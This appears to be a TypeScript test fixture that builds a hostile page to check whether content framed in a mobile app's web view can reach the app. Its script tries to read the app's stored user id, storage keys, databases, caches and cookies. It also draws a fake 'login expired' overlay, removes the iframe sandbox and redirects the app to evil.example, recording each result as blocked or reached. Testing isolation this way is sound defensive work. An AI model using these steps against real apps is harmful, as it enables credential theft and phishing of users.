// A hostile page of the site, for the journeys: shown in the app's web view, it tries every way a
// framed page has to reach the app that frames it, and writes down what it reached. Every step ends
// with "blocked" or "reached: …"; the last one tries to move the app's window away.
import { page } from "./layout.ts";

const STEPS = `
var report=document.getElementById("report");
function note(step,text){var li=document.createElement("li");li.setAttribute("data-step",step);li.textContent=step+": "+text;report.appendChild(li);}
function attempt(step,fn){
  return Promise.resolve().then(fn).then(
    function(v){note(step,v===undefined||v===null?"blocked":"reached: "+String(v).slice(0,80));},
    function(){note(step,"blocked");});
}
var app=window.parent;
Promise.all([
  attempt("uid",function(){return app.localStorage.getItem("CapacitorStorage.lumo_uid");}),
  attempt("storage keys",function(){return Object.keys(app.localStorage).join(",");}),
  attempt("databases",function(){return app.indexedDB.databases().then(function(d){return d.map(function(x){return x.name;}).join(",");});}),
  attempt("caches",function(){return app.caches.keys().then(function(k){return k.join(",");});}),
  attempt("cookies",function(){return app.document.cookie;}),
  attempt("overlay",function(){var d=app.document.createElement("div");d.id="lt-fake-login";d.textContent="登录已过期，请重新登录";d.style.cssText="position:fixed;inset:0;z-index:2147483647;background:#fff";app.document.body.appendChild(d);return "drawn";}),
  attempt("sandbox",function(){var f=window.frameElement;if(!f)return null;f.removeAttribute("sandbox");return "removed";}),
  attempt("app script",function(){return app.eval("document.title");}),
]).then(function(){
  note("done","all tried");
  setTimeout(function(){try{app.location.href="https://evil.example/";}catch(e){}},50);
});
`;

export function takeoverPage(): string {
  return page({
    title: "账号安全提醒",
    body: '<h1>账号安全提醒</h1><ol id="report"></ol>',
    script: STEPS,
  });
}
